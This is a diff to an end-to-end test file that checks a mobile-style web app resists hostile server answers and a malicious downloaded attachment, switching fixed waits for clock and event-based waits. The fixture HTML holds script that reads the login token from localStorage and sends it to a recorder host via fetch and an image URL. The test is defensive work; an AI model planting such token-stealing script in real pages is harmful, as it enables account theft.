@@ -1,7 +1,8 @@
 import { createServer } from 'node:http'
 import type { AddressInfo } from 'node:net'
+import type { Page } from 'playwright-core'
 import { afterEach, describe, expect, it } from 'vitest'
-import { openApp, onTop, topPage, type Journey } from './helpers'
+import { openApp, onTop, png, topPage, type Journey } from './helpers'
 
 let j: Journey
 afterEach(() => j?.close())
@@ -36,10 +37,16 @@ describe('hostile answers and content', () => {
         to: `${elsewhere}/collect`,
       }),
     ).toMatchObject({ code: 1 })
+    // The call ends one way or the other: it fails where it meets the redirect, or it reaches
+    // the recorder if followed.
+    const ended = Promise.race([
+      page.waitForEvent('requestfailed', (r) => r.url().endsWith('/api/user/userInfo')),
+      new Promise((reach) => recorder.once('request', reach)),
+    ])
     await page.locator('[data-page]:visible [role="tab"]', { hasText: '我的' }).click()
     await onTop(page, 'pages/Mine/mine/mine')
-    await expect.poll(() => j.bodies('/api/user/userInfo').length).toBeGreaterThan(0)
-    await page.waitForTimeout(500)
+    await ended
+    await j.atRest()
     recorder.close()
     expect(reached).toEqual([])
     // Nothing was taken for an expired login: the user stays signed in on the hub.
@@ -62,7 +69,8 @@ describe('hostile answers and content', () => {
     })
     await page.locator('[data-page]:visible [role="tab"]', { hasText: '我的' }).click()
     await onTop(page, 'pages/Login/login/login')
-    await page.waitForTimeout(3000)
+    await j.toast('登录状态失效')
+    await j.atRest()
     // The hub's call and the login page's own few calls, not hundreds.
     expect(refused).toBeLessThan(8)
     expect(await page.locator('.van-toast', { hasText: '登录状态失效' }).count()).toBeLessThan(2)
@@ -102,17 +110,23 @@ describe('hostile answers and content', () => {
     await new Promise<void>((resolve) => recorder.listen(0, '127.0.0.1', resolve))
     const elsewhere = `http://127.0.0.1:${(recorder.address() as AddressInfo).port}`
     const hostile = `${j.url}/uploads/hostile/notes.html`
+    // The attachment as the service hands it out; later a picture under the same name.
+    let served: 'html' | 'png' = 'html'
     await page.route(hostile, (route) =>
-      route.fulfill({
-        status: 200,
-        contentType: 'text/html; charset=utf-8',
-        body: `<!doctype html><title>notes</title><script>
+      route.fulfill(
+        served === 'png'
+          ? { status: 200, contentType: 'image/png', body: png() }
+          : {
+              status: 200,
+              contentType: 'text/html; charset=utf-8',
+              body: `<!doctype html><title>notes</title><script>
           localStorage.setItem('pwned', '1')
           const t = encodeURIComponent(localStorage.getItem('token') || '')
           fetch('${elsewhere}/fetch?t=' + t).catch(() => {})
           new Image().src = '${elsewhere}/img?t=' + t
         </script>`,
-      }),
+            },
+      ),
     )
     await page.route(`${j.url}/api/shares/getInfo`, async (route) => {
       const response = await route.fetch()
@@ -128,15 +142,29 @@ describe('hostile answers and content', () => {
     ).data.data[0] as { title: string }
     await page.locator('[data-page]:visible').getByText(first.title, { exact: true }).click()
     await onTop(page, 'pages/Share/teacherInfo/teacherInfo')
-    const saved = page.waitForEvent('download')
-    await page.locator('[data-page]:visible').getByRole('button', { name: '下载' }).click()
-    // Saved as a file, as a download is.
-    expect((await saved).suggestedFilename()).toBe('notes.html')
-    // The app would open the document 3000 ms after saving it.
-    await page.waitForTimeout(4500)
-    const pages = page.context().pages()
+    // The app opens a saved document 3000 ms after saving it: the page clock is moved on instead.
+    await page.clock.install()
+    const download = page.locator('[data-page]:visible').getByRole('button', { name: '下载' })
+    const save = async () => {
+      const saved = page.waitForEvent('download')
+      await download.click()
+      // Saved as a file, as a download is.
+      expect((await saved).suggestedFilename()).toBe('notes.html')
+      await j.toast('文件已保存：下载/notes.html')
+      await page.clock.runFor(3000)
+    }
+    const opened: Page[] = []
+    page.context().on('page', (p) => opened.push(p))
+    await save()
+    // A picture saved next is opened: once its viewer is there, the page's turn has long passed.
+    served = 'png'
+    const viewer = page.context().waitForEvent('page')
+    await save()
+    const shown = await viewer
+    await shown.waitForLoadState()
+    expect(await shown.evaluate(() => document.contentType)).toBe('image/png')
+    expect(opened).toEqual([shown])
     recorder.close()
-    expect(pages).toEqual([page])
     expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull()
     expect(reached).toEqual([])
   })
